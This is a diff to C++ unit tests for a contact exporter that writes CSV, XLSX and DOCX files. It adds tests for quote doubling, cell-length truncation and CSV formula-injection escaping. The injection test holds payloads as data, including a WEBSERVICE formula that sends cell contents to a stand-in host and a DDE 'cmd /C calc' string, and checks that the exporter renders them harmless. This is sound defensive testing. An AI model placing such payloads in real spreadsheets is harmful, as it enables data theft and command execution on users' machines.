@@ -38,11 +38,41 @@ TEST(ContactsToCsv, HeaderUnquotedCellsQuotedCommasDeleted) {
   };
   const std::string expected =
       Gbk("公司名称,联系人,电话,手机,传真,地址,邮政编码,电子邮件,公司主页,负责人\r\n") + "\"" +
-      Gbk("甲乙") + "\",\"a\"b\",\"010-1234\",\"\",\"\",\"\",\"\",\"\",\"\",\"\"\r\n" +
+      Gbk("甲乙") + "\",\"a\"\"b\",\"010-1234\",\"\",\"\",\"\",\"\",\"\",\"\",\"\"\r\n" +
       "\"X\",\"\",\"\",\"\",\"\",\"\",\"\",\"\",\"\",\"\"\r\n" +
       "\"\",\"\",\"12\",\"\",\"\",\"\",\"\",\"\",\"\",\"\"\r\n";
   EXPECT_EQ(ContactsToCsv(ContactColumnCaptionsGbk(), rows), expected);
   EXPECT_EQ(ContactsToCsv({"a", "b"}, {}), "a,b\r\n");
+}
+
+// What a spreadsheet would evaluate or split is written as plain text; telephone
+// numbers stay as they are.
+TEST(ContactsToCsv, FormulaStartsAreTextAndQuotesAreDoubled) {
+  struct Case {
+    std::string field;
+    std::string cell;
+  };
+  const std::vector<Case> cases = {
+      {"=1+2*3", "\"'=1+2*3\""},
+      {"=WEBSERVICE(\"http://x/\"&B2)", "\"'=WEBSERVICE(\"\"http://x/\"\"&B2)\""},
+      {"@SUM(A1)", "\"'@SUM(A1)\""},
+      {"\tx", "\"'\tx\""},
+      {"\rx", "\"'\rx\""},
+      {"-2+3+cmd|' /C calc'!A0", "\"'-2+3+cmd|' /C calc'!A0\""},
+      {"+A1", "\"'+A1\""},
+      {"www.abc.com\"", "\"www.abc.com\"\"\""},
+      {"+86 571-1234567", "\"+86 571-1234567\""},
+      {"-(0571) 1234.567/8", "\"-(0571) 1234.567/8\""},
+      {"+86,571", "\"+86571\""},
+      {"0571-1234567", "\"0571-1234567\""},
+      {"a=b", "\"a=b\""},
+      {"", "\"\""},
+  };
+  for (const Case& c : cases) {
+    const std::string csv = ContactsToCsv({"h"}, {Row({"", "", c.field})});
+    EXPECT_EQ(csv, "h\r\n\"\",\"\"," + c.cell + ",\"\",\"\",\"\",\"\",\"\",\"\",\"\"\r\n")
+        << c.field;
+  }
 }
 
 TEST(ContactExport, FileIsReplacedWhole) {
@@ -61,9 +91,10 @@ TEST(ContactExport, UnwritablePathIsReportedAndNothingIsLeft) {
   std::filesystem::create_directories(dir / "taken" / "inside");
   const ContactTableLayout layout{ContactColumnCaptionsGbk(), {}, "", 9};
   const std::vector<ContactRecord> rows = {Row({"a"})};
+  std::size_t cut = 0;
   for (const auto& path : {dir / "missing" / "out.file", dir / "taken"}) {
     for (const FileResult& r :
-         {WriteContactsCsv(path, layout.captions, rows), WriteContactsXlsx(path, layout, rows),
+         {WriteContactsCsv(path, layout.captions, rows), WriteContactsXlsx(path, layout, rows, cut),
           WriteContactsDocx(path, layout, rows)}) {
       EXPECT_FALSE(r.ok);
       EXPECT_NE(r.error.find(path.string()), std::string::npos) << r.error;
@@ -113,7 +144,9 @@ const std::vector<ContactRecord> kRows = {
 TEST(WriteContactsXlsx, CellsWidthsHeightsFontAndHeaderFill) {
   test::ScratchDir dir;
   const auto file = dir / std::string(kXlsxExportFileName);
-  ASSERT_TRUE(WriteContactsXlsx(file, kLayout, kRows));
+  std::size_t cut = 1;
+  ASSERT_TRUE(WriteContactsXlsx(file, kLayout, kRows, cut));
+  EXPECT_EQ(cut, 0u);
   // Widths in characters as stored: 26 pixels make 10 characters, which Excel
   // stores as 10.7109 (with the cell padding); column 11 on has the default width.
   // The control character is kept in Excel's own _x0001_ escape.
@@ -166,6 +199,29 @@ J3 '_x0001_�' s WenQuanYi Zen Hei 9.0 None -
 )dump");
 }
 
+// A field longer than a cell holds is cut on a character boundary and the rest
+// of the export goes on.
+TEST(WriteContactsXlsx, OverLongFieldsAreCutToTheCellLimit) {
+  test::ScratchDir dir;
+  const auto file = dir / "long.xlsx";
+  auto repeat = [](const char* character, std::size_t times) {
+    std::string text;
+    for (std::size_t i = 0; i < times; ++i) text += Gbk(character);
+    return text;
+  };
+  const std::size_t limit = kXlsxCellCharacterLimit;
+  const std::vector<ContactRecord> rows = {
+      Row({repeat("甲", limit + 1), repeat("乙", limit), "a" + repeat("丙", limit), "ok"}),
+      Row({"next"}),
+  };
+  std::size_t cut = 0;
+  const FileResult written = WriteContactsXlsx(file, kLayout, rows, cut);
+  ASSERT_TRUE(written) << written.error;
+  EXPECT_EQ(cut, 2u);
+  EXPECT_EQ(DumpOfficeFile("xlsx-lengths", file),
+            "A2 32767 甲\nB2 32767 乙\nC2 32767 丙\nD2 2 k\nA3 4 t\n");
+}
+
 TEST(WriteContactsDocx, TableCellsWidthsFontAndShading) {
   test::ScratchDir dir;
   const auto file = dir / std::string(kDocxExportFileName);
@@ -212,7 +268,8 @@ size 3 10
 
 TEST(ContactExport, EmptyListGivesTheHeaderRowAlone) {
   test::ScratchDir dir;
-  ASSERT_TRUE(WriteContactsXlsx(dir / "e.xlsx", kLayout, {}));
+  std::size_t cut = 0;
+  ASSERT_TRUE(WriteContactsXlsx(dir / "e.xlsx", kLayout, {}, cut));
   EXPECT_NE(DumpOfficeFile("xlsx", dir / "e.xlsx").find("\nsize 1 10\n"), std::string::npos);
   ASSERT_TRUE(WriteContactsDocx(dir / "e.docx", kLayout, {}));
   EXPECT_NE(DumpOfficeFile("docx", dir / "e.docx").find("\nsize 1 10\n"), std::string::npos);
